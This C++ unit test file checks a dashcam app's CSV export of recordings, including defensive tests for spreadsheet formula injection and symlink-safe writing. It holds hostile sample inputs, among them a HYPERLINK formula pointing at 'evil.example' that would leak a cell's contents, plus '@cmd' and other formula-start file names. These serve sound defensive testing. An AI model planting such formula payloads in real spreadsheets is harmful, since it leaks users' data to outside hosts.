// The CSV list of recordings: rows, the fallback row, the file and its cancellation.
#include <gtest/gtest.h>

#include <filesystem>
#include <sstream>

#include "appcore/ui_text.h"
#include "container/csv_export.h"
#include "container_fixtures.h"
#include "recordings/recording_name.h"

namespace quorva {
namespace {

using test::Bytes;
namespace fs = std::filesystem;

class CsvTest : public ::testing::Test {
  protected:
    CsvTest() : tz_("Asia/Tokyo") {}
    // A recording with a video track of the given height, frames and rate.
    std::string Recording(const std::string& name, int height, uint32_t frames, uint32_t timescale,
                          uint32_t delta, bool withData = true) {
        const std::string path = dir_ / name;
        test::MovieRecipe desc;
        desc.tracks = {test::TrackRecipe{.video = true,
                                         .width = height * 16 / 9,
                                         .height = height,
                                         .frames = frames,
                                         .timescale = timescale,
                                         .delta = delta,
                                         .sampleBytes = 8,
                                         .syncEvery = 30}};
        test::WriteFile(path, test::MakeMovie(desc));
        if (withData) test::WriteFile(DriveDataPath(path), test::MakeBlock(test::MakeRecords(3)));
        return path;
    }
    test::ScopedTz tz_;
    test::TempDir dir_;
};

// Each case is a recording name, its picture height, its frame count and rate, and the start of
// the row the test expects. The expected start runs through the seventh comma, so the eighth cell,
// the file size, is checked on its own.
TEST_F(CsvTest, RowsOfRecordings) {
    struct Case {
        const char* name;
        int height;
        uint32_t frames, timescale, delta;
        const char* expectedStart;
    } cases[] = {
        {"A___-240131-083015-000123M.MOV", 1080, 1800, 30000, 1001,
         "A___-240131-083015-000123M.MOV,2024/01/31,08:30:15,00:01:00,常時,FHD,30.0fps,"},
        {"T___-240131-090000-000124M.MOV", 720, 60, 15, 1,
         "T___-240131-090000-000124M.MOV,2024/01/"
         "31,09:00:00,00:01:00,常時タイムラプス,HD,タイムラプス,"},
        {"AG__-240201-235959-000125M.MOV", 1296, 30 * 3725, 30, 1,
         "AG__-240201-235959-000125M.MOV,2024/02/01,23:59:59,01:02:05,衝撃,3M,30.0fps,"},
        {"PG__-240202-000001-000126M.MOV", 540, 300, 30, 1,
         "PG__-240202-000001-000126M.MOV,2024/02/02,00:00:01,00:00:10,駐車衝撃,,30.0fps,"},
        {"AM__-240202-000001-000127M.MOV", 360, 25, 25, 1,
         "AM__-240202-000001-000127M.MOV,2024/02/02,00:00:01,00:00:01,マニュアル,SD,25.0fps,"},
        {"A___-240202-000001-000128M.MOV", 1440, 10, 10, 1,
         "A___-240202-000001-000128M.MOV,2024/02/02,00:00:01,00:00:01,常時,WQHD,10.0fps,"},
    };
    // Duration is frames × delta / timescale. 30 × 3725 frames at 30 per second give 3725 s, shown
    // as 01:02:05. 1800 × 1001 / 30000 gives 60.06 s, shown as 00:01:00. Heights map to size
    // labels: 1080 is FHD, 720 HD, 1296 3M, 360 SD and 1440 WQHD, while 540 leaves the cell empty.
    // The T name shows タイムラプス in place of a rate.
    for (const auto& c : cases) {
        const std::string path = Recording(c.name, c.height, c.frames, c.timescale, c.delta);
        const std::string row = CsvRow(path);
        // rfind with a start position of 0 can only match at the front, so a result of 0 means the
        // row starts with the expected text.
        EXPECT_EQ(row.rfind(c.expectedStart, 0), 0u) << row;
        // The last cell is the movie's size in whole MiB, using integer division by 1048576,
        // followed by CRLF. The small test movies therefore give 0MB.
        const std::string mib = std::to_string(fs::file_size(path) / 1048576) + "MB\r\n";
        EXPECT_EQ(row.substr(row.size() - mib.size()), mib) << row;
        // Exactly seven commas means eight cells, and no value in the row carries a bare comma.
        EXPECT_EQ(std::count(row.begin(), row.end(), ','), 7) << row;
    }
}

TEST_F(CsvTest, FallbackRowWhenTheFactsCannotBeRead) {
    const std::string name = "A___-240131-083015-000123M.MOV";
    // The fallback keeps the name, puts "-" in the five fact cells, leaves "fps" without a number
    // and reports 0MB.
    const std::string fallback = name + ",-,-,-,-,-,fps,0MB\r\n";
    // No drive-data file.
    std::string path = Recording(name, 1080, 30, 30, 1, false);
    // The movie itself is valid here, so the missing drive-data file alone causes the fallback.
    EXPECT_EQ(CsvRow(path), fallback);
    // Drive data, but the movie cannot be parsed.
    test::WriteFile(DriveDataPath(path), test::MakeBlock(test::MakeRecords(1)));
    // The drive data is written first and the movie is then overwritten with 100 bytes, so only
    // the movie is unreadable.
    test::WriteFile(path, Bytes(100, 'x'));
    EXPECT_EQ(CsvRow(path), fallback);
    // The player is not ready.
    path = Recording(name, 1080, 30, 30, 1);
    CsvRowOptions notReady;
    // The playerReady hook alone forces the fallback. The same files with default options give a
    // full row.
    notReady.playerReady = [] { return false; };
    EXPECT_EQ(CsvRow(path, notReady), fallback);
    EXPECT_NE(CsvRow(path), fallback);
}

// The CSV name is "Dv_" plus the first recording's date and time as yyyymmdd_hhmmss. For example,
// 240131-083015 becomes Dv_20240131_083015.csv.
TEST_F(CsvTest, FileNamedAfterTheFirstRecordingWithHeaderLineAndRows) {
    test::TempDir out;
    std::vector<RecordingEntry> list(3);
    list[0].path = Recording("A___-240131-083015-000123M.MOV", 1080, 30, 30, 1);
    list[1].path = Recording("A___-240305-101010-000200M.MOV", 720, 30, 30, 1);
    // This recording has no drive data, yet it still counts as one of the three rows, written as
    // its fallback row.
    list[2].path = Recording("A___-240306-101010-000201M.MOV", 720, 30, 30, 1, false);
    std::vector<std::pair<uintptr_t, intptr_t>> progress;
    CsvExportOptions o;
    o.progress = [&](uintptr_t w, intptr_t l) { progress.emplace_back(w, l); };
    const CsvExportResult r = ExportCsv(list, out.path().string(), o);
    ASSERT_TRUE(r.ok());
    EXPECT_EQ(r.path, out / "Dv_20240131_083015.csv");
    EXPECT_EQ(r.rows, 3u);
    const Bytes file = test::ReadFile(r.path);
    const std::string text(file.begin(), file.end());
    EXPECT_EQ(CsvHeaderLine(),
              "ファイル名,日付,開始時刻,録画時間,録画トリガー,録画サイズ,フレームレート,"
              "データサイズ\r\n");
    EXPECT_EQ(text,
              CsvHeaderLine() + CsvRow(list[0].path) + CsvRow(list[1].path) + CsvRow(list[2].path));
    // Progress reports (rows written, total) once more than there are rows: 0 of 3 first, then one
    // report per row.
    const std::vector<std::pair<uintptr_t, intptr_t>> expected = {{0, 3}, {1, 3}, {2, 3}, {3, 3}};
    EXPECT_EQ(progress, expected);

    // It exists now: replaced only when allowed.
    EXPECT_EQ(ExportCsv(list, out.path().string(), {}).status, CsvStatus::kExists);
    CsvExportOptions replace;
    replace.replaceExisting = true;
    EXPECT_TRUE(ExportCsv(list, out.path().string(), replace).ok());
}

TEST_F(CsvTest, CancelKeepsTheLinesWritten) {
    test::TempDir out;
    std::vector<RecordingEntry> list(4);
    for (int i = 0; i < 4; ++i) {
        char name[64];
        // The names differ only in the sequence number. All four share the date and time of the
        // CSV name.
        std::snprintf(name, sizeof name, "A___-240131-083015-%06dM.MOV", i + 1);
        list[static_cast<size_t>(i)].path = Recording(name, 720, 30, 30, 1);
    }
    // The export reads this flag. The progress callback clears it when the first row has been
    // reported.
    std::atomic<bool> running{true};
    CsvExportOptions o;
    o.running = &running;
    o.progress = [&](uintptr_t w, intptr_t) {
        if (w == 1) running = false;
    };
    const CsvExportResult r = ExportCsv(list, out.path().string(), o);
    // After the flag is cleared one more row is still written. The cancelled file is kept with the
    // header and the two rows, not removed.
    EXPECT_EQ(r.status, CsvStatus::kCancelled);
    EXPECT_EQ(r.rows, 2u);
    const Bytes file = test::ReadFile(r.path);
    EXPECT_EQ(std::string(file.begin(), file.end()),
              CsvHeaderLine() + CsvRow(list[0].path) + CsvRow(list[1].path));
}

TEST_F(CsvTest, ErrorsOfTheExport) {
    // An empty list is refused with kEmptyList, and that status maps to the no-movie-files UI
    // text.
    EXPECT_EQ(ExportCsv({}, dir_.path().string(), {}).status, CsvStatus::kEmptyList);
    EXPECT_EQ(CsvStatusText(CsvStatus::kEmptyList), UiTextId::kNoMovieFiles);
    std::vector<RecordingEntry> list(1);
    list[0].path = Recording("A___-240131-083015-000123M.MOV", 720, 30, 30, 1);
    // The target folder does not exist. The export fails with kCreateFailed rather than creating
    // the folder.
    const CsvExportResult r = ExportCsv(list, (dir_ / "no-such-folder"), {});
    EXPECT_EQ(r.status, CsvStatus::kCreateFailed);
    EXPECT_EQ(CsvStatusText(r.status), UiTextId::kCsvCreateFailed);
}

// A leading =, +, -, @, tab or CR gets an apostrophe in front. A cell holding a comma, quote, CR
// or LF is wrapped in double quotes, with inner quotes doubled and the apostrophe placed inside
// the quotes. An "=" that is not at the start, or an empty text, is left as it is.
TEST(CsvTextCellTest, FormulasAndSeparatorsStayInsideOneTextCell) {
    struct Case {
        const char* text;
        const char* cell;
    } cases[] = {
        {"A___-240131-083015-000123M.MOV", "A___-240131-083015-000123M.MOV"},
        {"", ""},
        {"=1+1", "'=1+1"},
        {"+1", "'+1"},
        {"-1", "'-1"},
        {"@SUM(A1)", "'@SUM(A1)"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"a,b", "\"a,b\""},
        {"a\"b", "\"a\"\"b\""},
        {"a\nb", "\"a\nb\""},
        {"=HYPERLINK(\"http://x/\",\"y\")", "\"'=HYPERLINK(\"\"http://x/\"\",\"\"y\"\")\""},
        {"a=b", "a=b"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(CsvTextCell(c.text), c.cell) << c.text;
}

// Hostile file names, read back by Python's csv module: each name is one cell, the row keeps
// its eight cells, and no cell starts as a formula (a lone "-" stands for a missing value).
TEST_F(CsvTest, HostileNamesReadBackAsOneCellEach) {
    if (!test::HaveTool("python3")) GTEST_SKIP() << "python3 is not installed";
    // The names combine formula starts with commas, quotes, a CR and a newline, so quoting and the
    // apostrophe must both work on one cell.
    const std::vector<std::string> names = {
        "=1T1-HYPERLINK(\"evil.example\"&A1),A__S-240131-083015-000123M.MOV",
        "+SUM(1,2)A___-240131-083015-000124M.MOV",
        "-2+3,A___-240131-083015-000125M.MOV",
        "@cmd A___-240131-083015-000126M.MOV",
        "\t=1 A___-240131-083015-000127M.MOV",
        "\r=1 A___-240131-083015-000128M.MOV",
        "say \"hi\", A___-240131-083015-000129M.MOV",
        "two\nlines A___-240131-083015-000130M.MOV",
    };
    std::vector<RecordingEntry> list;
    for (const std::string& name : names) {
        RecordingEntry e;
        e.path = Recording(name, 720, 30, 30, 1);
        list.push_back(e);
    }
    test::TempDir out;
    CsvExportOptions o;
    const CsvExportResult r = ExportCsv(list, out.path().string(), o);
    ASSERT_TRUE(r.ok());
    // Each row as its cell count and its first cell in hexadecimal.
    const std::string script =
        "import csv, sys\n"
        "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
        "    for row in csv.reader(f):\n"
        "        print(len(row), row[0].encode('utf-8').hex(),"
        " int(any(c[:1] in ('=', '+', '-', '@', '\\t', '\\r') and c != '-' for c in row)))\n";
    // The script prints three values for each row: its cell count, its first cell as UTF-8 hex,
    // and 1 if any cell other than a lone "-" starts with a formula character. The hex keeps tabs
    // and newlines in names from breaking the whitespace-split read below.
    test::WriteFile(out / "read.py", Bytes(script.begin(), script.end()));
    std::string printed;
    // The CSV path is single-quoted for the shell.
    ASSERT_TRUE(test::RunCommand("python3 " + (out / "read.py") + " '" + r.path + "'", &printed));
    std::istringstream lines(printed);
    std::vector<std::string> firstCells;
    int cells = 0, formula = 0;
    std::string hex;
    // Reads the triples until the stream fails at the end of the output.
    while (lines >> cells >> hex >> formula) {
        std::string cell;
        // Each pair of hex digits is turned back into one byte of the first cell.
        for (size_t i = 0; i + 1 < hex.size(); i += 2)
            cell += static_cast<char>(std::stoi(hex.substr(i, 2), nullptr, 16));
        firstCells.push_back(cell);
        EXPECT_EQ(cells, 8) << cell;
        EXPECT_EQ(formula, 0) << cell;
    }
    // The header row is read and checked like the others, so one more row than there are names is
    // expected.
    ASSERT_EQ(firstCells.size(), names.size() + 1);  // the header line first
    for (size_t i = 0; i < names.size(); ++i) {
        // The expected first cell is the name, with an apostrophe in front when it starts with a
        // formula character, as CsvTextCell produces.
        const char c = names[i][0];
        const bool formulaStart =
            c == '=' || c == '+' || c == '-' || c == '@' || c == '\t' || c == '\r';
        EXPECT_EQ(firstCells[i + 1], (formulaStart ? "'" : "") + names[i]) << i;
    }
}

// The list is written beside its name and renamed into place: a link planted at the name is
// replaced, never written through, and the old list stays whole until the new one is done.
TEST_F(CsvTest, TheListIsWrittenBesideAndRenamedIntoPlace) {
    test::TempDir out;
    std::vector<RecordingEntry> list(2);
    list[0].path = Recording("A___-240131-083015-000123M.MOV", 720, 30, 30, 1);
    list[1].path = Recording("A___-240131-083015-000124M.MOV", 720, 30, 30, 1);
    // CsvPath gives the name ExportCsv will write to, without writing anything.
    const std::string path = CsvPath(list, out.path().string());
    test::TempDir elsewhere;
    const std::string victim = elsewhere / "victim";
    test::WriteFile(victim, Bytes(5, 'v'));
    const std::string nowhere = elsewhere / "created";

    // A dangling link: the name is taken, and nothing appears where it points.
    fs::create_symlink(nowhere, path);
    EXPECT_EQ(ExportCsv(list, out.path().string(), {}).status, CsvStatus::kExists);
    EXPECT_FALSE(fs::exists(fs::symlink_status(nowhere)));
    fs::remove(path);

    // A link to another file, replaced as the user allowed.
    fs::create_symlink(victim, path);
    CsvExportOptions replace;
    replace.replaceExisting = true;
    ASSERT_TRUE(ExportCsv(list, out.path().string(), replace).ok());
    EXPECT_EQ(test::ReadFile(victim), Bytes(5, 'v'));
    EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(path)));

    // While the new list is written, the old one is whole.
    const Bytes old = test::ReadFile(path);
    std::vector<Bytes> seen;
    replace.progress = [&](uintptr_t, intptr_t) { seen.push_back(test::ReadFile(path)); };
    ASSERT_TRUE(ExportCsv(list, out.path().string(), replace).ok());
    ASSERT_FALSE(seen.empty());
    EXPECT_EQ(seen.front(), old);
    // Nothing but the list is left in the folder.
    EXPECT_EQ(std::distance(fs::directory_iterator(out.path()), fs::directory_iterator()), 1);
}

}  // namespace
}  // namespace quorva
